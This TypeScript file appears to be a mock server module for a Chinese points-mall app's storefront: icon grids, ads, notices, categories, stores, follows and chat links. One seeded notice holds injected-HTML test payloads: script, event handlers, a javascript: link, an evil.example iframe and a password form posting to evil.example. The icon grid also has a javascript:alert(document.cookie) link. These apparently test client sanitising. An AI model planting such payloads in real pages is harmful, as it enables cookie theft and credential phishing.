// The storefront around the catalogue: home blocks, notices and articles, the catalogue tree,
// brands, search words, stores with their records, follows, chat links and unread counts.
import type { MessageCounts } from '../../src/common/types/member.ts'
import type { AdSlot, ArticleRecord, CategoryNode, ChatLink, HomeCategory, HomeSubCategories, HotGoods, NavEntry, SearchKeyword, StoreRecord } from '../../src/common/types/storefront.ts'
import { type Db, type EndpointModule, NEED_LOGIN, defineEndpoints, fail, ok, paginate, text } from '../core.ts'
import { pic } from '../pictures.ts'
import { type Category, type Goods, type Store, makeGoods } from '../seed.ts'
import { catalog, goodsCard } from './catalog.ts'

export type { MessageCounts }

export interface Article extends ArticleRecord {
  aid: string
  /** "8" for platform notices */
  category_id: string
}

export interface Storefront {
  /** member id → ids of the stores the member follows */
  follows: Record<string, string[]>
  /** member id → unread counts */
  unread: Record<string, MessageCounts>
  /** how many batches of discovery words have been handed out */
  discoveryBatch: number
  articles: Article[]
}

declare module '../core.ts' {
  interface Db {
    storefront: Storefront
  }
}

export const storefront = (db: Db): Storefront => db.storefront

export const NOTICE_CATEGORY = '8'

/**
 * The member centre's part in the unread counts and the chat links: the counts of its messages
 * (a count set by the `unread` control wins), and what opening a store's chat clears.
 */
export const messageHooks: {
  counts?: (db: Db, memberId: number) => MessageCounts
  chatOpened?: (db: Db, memberId: number, storeId: string) => void
} = {}

/** The stores a member follows, newest first. */
export function followedStoreIds(db: Db, memberId: number): string[] {
  const follows = storefront(db).follows
  return Object.prototype.hasOwnProperty.call(follows, memberId) ? [...follows[memberId]].reverse() : []
}
const PLATFORM_STORE = '1'

const list = (path: string, query: Record<string, string>) => path + '?' + new URLSearchParams(query).toString()
const GOODS_LIST = '/pages/fl/commodityList/commodityList'

/** The icon grid of the first home tab; every kind of link the server may give. */
function homeEntries(): NavEntry[] {
  const e = (aid: string, name: string, href: string): NavEntry => ({ aid, name, href, thumb: pic(`entry-${aid}-${name}`, name.slice(0, 2)) })
  return [
    e('11', '食品生鲜', list(GOODS_LIST, { cid: '11' })),
    e('12', '美妆个护', list(GOODS_LIST, { cid: '12' })),
    e('14', '数码家电', list(GOODS_LIST, { cid: '14' })),
    e('15', '服饰鞋包', list(GOODS_LIST, { cid: '15' })),
    e('0', '热搜榜单', '/pages/sy/searchList/searchList'),
    e('0', '品牌店铺', list(GOODS_LIST, { shop_id: '1' })),
    e('0', '官方自营', '/pages/fl/shopIndex/shopIndex?usermerchant_aid=85'),
    e('0', '积分攻略', 'https://www.chengmuji.example/help/points.html'),
    e('0', '签到有礼', ''),
    e('0', '限时秒杀', 'javascript:alert(document.cookie)'),
  ]
}

function subEntries(top: Category, subs: Category[]): NavEntry[] {
  const entries = subs.map((c): NavEntry => ({ aid: c.aid, name: c.name, href: list(GOODS_LIST, { cid: c.aid }), thumb: c.thumb }))
  entries.push({ aid: top.aid, name: '更多好物', href: '', thumb: pic(`entry-more-${top.aid}`, '更多') })
  return entries
}

const ADS: Record<string, AdSlot[]> = {
  '1': [
    { thumb: pic('banner-spring', '春季焕新 积分好礼'), href: list(GOODS_LIST, { cid: '12' }) },
    { thumb: pic('banner-brand', '品牌好店 进店有礼'), href: '/pages/fl/shopIndex/shopIndex?usermerchant_aid=86' },
    { thumb: pic('banner-guide', '积分攻略 一看就懂'), href: 'https://www.chengmuji.example/activity/guide.html' },
    { thumb: pic('banner-soon', '新品首发 敬请期待'), href: '' },
  ],
  '14': [
    { thumb: pic('banner-strip-1', '每日上新 好物不停'), href: '' },
    { thumb: pic('banner-strip-2', '积分兑换 包邮到家'), href: list(GOODS_LIST, { cid: '11' }) },
  ],
}

const HOSTILE_HTML =
  '<p>尊敬的会员：近期有不法分子冒充平台客服，请勿向任何人透露验证码和支付密码。</p>' +
  '<img src="x" onerror="window.__hacked=1">' +
  '<script>window.__hacked=2</script>' +
  '<p><a href="javascript:window.__hacked=3">点击领取积分</a></p>' +
  '<iframe src="https://evil.example/"></iframe>' +
  '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>' +
  '<p onclick="window.__hacked=4">如有疑问，请通过"我的-联系客服"咨询。</p>'

function seedArticles(): Article[] {
  const a = (aid: string, title: string, day: string, content: string): Article => ({
    aid,
    title,
    create_time: `2026-03-${day} 09:30:00`,
    content,
    thumb: '',
    category_name: '平台公告',
    category_id: NOTICE_CATEGORY,
  })
  return [
    a(
      '9',
      '澄木集积分商城春季上新公告',
      '18',
      '<p>春季新品已陆续上架，坚果礼盒、春茶、护肤好物等均可用积分兑换。</p>' +
        `<p><img src="${pic('banner-article-9', '春季上新')}"></p>` +
        '<p>活动期间兑换满<strong>500积分</strong>的订单全国包邮（偏远地区除外）。</p>',
    ),
    a('10', '关于清明节期间物流发货安排的通知', '25', '<p>4月4日至6日期间下单的商品，将于4月7日起按顺序发出，给您带来的不便敬请谅解。</p>'),
    a('11', '积分仓规则调整说明', '27', '<p>自4月1日起，积分仓每日释放比例调整为千分之二，详情请查看积分规则。</p><ul><li>释放积分实时到账</li><li>可用于兑换全部商品</li></ul>'),
    a('12', '系统维护通知', '28', ''),
    a('13', '防诈骗安全提醒', '29', HOSTILE_HTML),
  ]
}

const DISCOVERY: [string, string][] = [
  ['坚果', '1'], ['蓝牙耳机', '1'], ['面膜', '0'], ['四件套', '0'], ['大米', '0'], ['跑步鞋', '0'], ['积分好礼', '2'], ['保温杯', '0'],
  ['普洱', '1'], ['充电宝', '0'], ['洗发水', '0'], ['积木', '0'], ['芒果干', '0'], ['连衣裙', '0'], ['空气炸锅', '1'], ['牙膏', '0'],
  ['羽绒服', '1'], ['猪肉脯', '0'], ['智能手环', '0'], ['收纳箱', '0'], ['奶粉', '0'], ['双肩包', '0'], ['口红', '1'], ['拖把', '2'],
]
const DISCOVERY_BATCH = 8

function storeRecord(db: Db, s: Store, memberId: number | null): StoreRecord {
  const followed = memberId !== null && (storefront(db).follows[memberId] ?? []).includes(s.aid)
  const goodsNum = catalog(db).goods.filter((g) => g.usermerchant_id === s.aid).length
  return {
    aid: s.aid,
    store_name: s.store_name,
    store_logo: s.store_logo,
    store_backdrop: pic(`banner-bg-${s.aid}`, ''),
    store_backdrop_id: s.aid,
    store_star: s.store_star,
    store_collection_num: String(s.store_collection_num),
    is_collection: followed ? '1' : '0',
    store_province_name: '河南省',
    store_city_name: '郑州市',
    store_district_name: '二七区',
    store_address: '航海中路88号',
    store_province_id: '410000',
    store_city_id: '410100',
    store_district_id: '410103',
    business_licence: '',
    contacts_name: '',
    contacts_phone: '',
    range: '',
    service_phone: '400-800-' + s.aid.padStart(4, '0'),
    stay_time: '2025-06-01 10:00:00',
    apply_type: '2',
    pay_money: '',
    recommend: s.is_recommend ? '1' : '0',
    run_type: '1',
    workday: '周一至周日',
    business_hours: '09:00-21:00',
    store_introduce: `${s.store_name}，${s.level_name}，正品保障。`,
    expiration_time: '2027-06-01 00:00:00',
    member_account: '',
    status: '1',
    user_id: String(s.owner),
    member_id: String(s.owner),
    storetrade_id: '1',
    storelevel_id: '1',
    payment_code: '',
    enter_money: '',
    margin: '',
    level_name: s.level_name,
    certification_status: '1',
    main_industry: '',
    store_status: '1',
    goods_num: String(goodsNum),
    mobile: '',
  }
}

/** A store's own catalogue: its top categories over the sub-categories it sells. */
function storeTree(db: Db, storeId: string): CategoryNode[] {
  const { categories, goods } = catalog(db)
  const sold = goods.filter((g: Goods) => g.usermerchant_id === storeId)
  return categories
    .filter((c) => c.pid === '0' && sold.some((g) => g.pcid === c.aid))
    .map((top) => ({
      aid: `${storeId}-${top.aid}`,
      name: top.name,
      ad_list: [],
      children: categories
        .filter((c) => c.pid === top.aid && sold.some((g) => g.cid === c.aid))
        .map((c) => ({ aid: `${storeId}-${c.aid}`, name: c.name, thumb: c.thumb })),
    }))
}

function chatUrl(storeId: string): string {
  // one store answers in the app's own messages; the rest through the web chat
  if (storeId === '88') return '/pages/wd/myNews/myNews'
  return list('https://kf.chengmuji.example/chat', { store: storeId, from: 'app' })
}

const findStore = (db: Db, id: unknown) => catalog(db).stores.find((s) => s.aid === text(id))

const mod: EndpointModule = {
  seed(db) {
    const unread: Record<string, MessageCounts> = {}
    // without the member centre's counts every member starts with some unread
    if (!messageHooks.counts) for (const m of db.members) unread[m.id] = { article: 1, message: m.id, chat: 0, all: 1 + m.id }
    db.storefront = { follows: {}, unread, discoveryBatch: 0, articles: seedArticles() } satisfies Storefront
  },
  controls: {
    // { memberId, counts } sets what the member's unread counts answer (0 and "" included)
    unread(db, body) {
      const id = String(body.memberId ?? 1)
      storefront(db).unread[id] = body.counts as MessageCounts
      return storefront(db).unread[id]
    },
    // { count } grows (or shrinks) the catalogue to that many goods, for long-list measurements
    goodsCount(db, body) {
      const c = catalog(db)
      c.goods = makeGoods(c.categories, c.stores, Math.max(1, Number(body.count) || 240))
      return { count: c.goods.length }
    },
  },
  endpoints: defineEndpoints({
    // home tab titles: the top categories
    post641590baa0d47: (_req, { db }) => ok(catalog(db).categories.filter((c) => c.pid === '0').map(({ aid, name }): HomeCategory => ({ aid, name }))),
    // home icon grid
    post641e5f0526964: () => ok(homeEntries()),
    // sub-categories of one top category, with the swiper pages
    post641591a873763: (req, { db }) => {
      const { categories } = catalog(db)
      const top = categories.find((c) => c.aid === text(req.fields.pid) && c.pid === '0')
      if (!top) return ok({ category_list: [], ad_list: [], diy_category_list: [] } satisfies HomeSubCategories)
      const entries = subEntries(top, categories.filter((c) => c.pid === top.aid))
      const pages = []
      for (let i = 0; i < entries.length; i += 5) pages.push({ child: entries.slice(i, i + 5) })
      return ok({ category_list: entries, ad_list: [{ thumb: pic(`banner-cate-${top.aid}`, top.name), href: '' }], diy_category_list: pages } satisfies HomeSubCategories)
    },
    // advertisements of one position
    // only the positions of the table itself: "constructor" names none
    post641e624160dd0: (req) => ok(Object.prototype.hasOwnProperty.call(ADS, text(req.fields.type)) ? ADS[text(req.fields.type)] : []),
    // article titles of a category
    post64219a95b6200: (req, { db }) => {
      const rows = storefront(db).articles.filter((a) => a.category_id === text(req.fields.category_id))
      return ok(paginate(rows.map(({ category_id: _c, ...a }) => a), req.fields))
    },
    // one article
    post641576c24de11: (req, { db }) => {
      const a = storefront(db).articles.find((x) => x.aid === text(req.fields.article_id))
      if (!a) return fail('文章不存在')
      const { category_id: _c, ...record } = a
      return ok(record)
    },
    // unread counts of the member
    post64241ca6cf066: (_req, { db, member }) => {
      if (!member) return NEED_LOGIN()
      const set = storefront(db).unread
      if (Object.prototype.hasOwnProperty.call(set, member.id)) return ok(set[member.id])
      return ok(messageHooks.counts?.(db, member.id) ?? { article: 0, message: 0, chat: 0, all: 0 })
    },
    // the platform's category tree
    post63e369d925758: (_req, { db }) => {
      const { categories } = catalog(db)
      return ok(
        categories
          .filter((c) => c.pid === '0')
          .map((top, i): CategoryNode => ({
            aid: top.aid,
            name: top.name,
            // some sections come without advertisements
            ad_list: i % 2 === 0 ? [{ thumb: pic(`banner-tree-${top.aid}`, `${top.name} 精选好物`), href: list(GOODS_LIST, { cid: top.aid }) }] : [],
            children: categories.filter((c) => c.pid === top.aid).map(({ aid, name, thumb }) => ({ aid, name, thumb })),
          })),
      )
    },
    // brands of the filter drawer
    post63e36c4963fb8: (_req, { db }) => ok(catalog(db).brands.map(({ aid, name }) => ({ aid, name }))),
    // search discovery words: each call hands out the next batch
    post641af9cb8b32f: (_req, { db }) => {
      const sf = storefront(db)
      const batches = Math.ceil(DISCOVERY.length / DISCOVERY_BATCH)
      const start = (sf.discoveryBatch % batches) * DISCOVERY_BATCH
      sf.discoveryBatch++
      return ok(DISCOVERY.slice(start, start + DISCOVERY_BATCH).map(([name, is_set]): SearchKeyword => ({ name, is_set })))
    },
    // whole-network hot searches
    post641afd26102ab: (_req, { db }) => {
      const hot = catalog(db)
        .goods.filter((g) => g.is_hot)
        .sort((a, b) => b.sales_sum - a.sales_sum)
        .slice(0, 8)
      return ok(hot.map((g, i): HotGoods => ({ aid: g.aid, name: g.name, is_set_type: i < 2 ? '2' : i < 4 ? '1' : '0' })))
    },
    // the record of one store, for the member who asks
    post641b0ae793987: (req, { db, member }) => {
      const s = findStore(db, req.fields.partner_id)
      if (!s) return fail('店铺不存在')
      return ok(storeRecord(db, s, member?.id ?? null))
    },
    // a store's top sellers
    post641b0b77d0620: (req, { db }) => {
      const { goods, stores } = catalog(db)
      const id = text(req.fields.partner_id)
      if (!findStore(db, id)) return fail('店铺不存在')
      const top = goods
        .filter((g) => g.usermerchant_id === id)
        .sort((a, b) => b.sales_sum - a.sales_sum)
        .slice(0, 6)
      return ok(top.map((g) => goodsCard(g, stores)))
    },
    // a store's own category tree
    post641b0c13b46dd: (req, { db }) => {
      const id = text(req.fields.partner_id)
      if (!findStore(db, id)) return fail('店铺不存在')
      return ok(storeTree(db, id))
    },
    // follow a store
    post637ca14c548eb: (req, { db, member }) => {
      if (!member) return NEED_LOGIN()
      const s = findStore(db, req.fields.shop_id)
      if (!s) return fail('店铺不存在')
      const mine = (storefront(db).follows[member.id] ??= [])
      if (mine.includes(s.aid)) return fail('您已关注该店铺')
      mine.push(s.aid)
      s.store_collection_num++
      return ok([], '关注成功')
    },
    // stop following a store
    post637ca2333f0be: (req, { db, member }) => {
      if (!member) return NEED_LOGIN()
      const s = findStore(db, req.fields.shop_id)
      if (!s) return fail('店铺不存在')
      const mine = storefront(db).follows[member.id] ?? []
      if (!mine.includes(s.aid)) return fail('您尚未关注该店铺')
      storefront(db).follows[member.id] = mine.filter((x) => x !== s.aid)
      s.store_collection_num = Math.max(0, s.store_collection_num - 1)
      return ok([], '取消成功')
    },
    // the customer-service chat of a store ("1" the platform's own)
    post64897f6fd5486: (req, { db, member }) => {
      if (!member) return NEED_LOGIN()
      const id = text(req.fields.store_id)
      if (id !== PLATFORM_STORE && !findStore(db, id)) return fail('店铺不存在')
      messageHooks.chatOpened?.(db, member.id, id)
      return ok({ chat_url: id === PLATFORM_STORE ? 'https://kf.chengmuji.example/chat?store=platform' : chatUrl(id) } satisfies ChatLink)
    },
  }),
}

export default mod
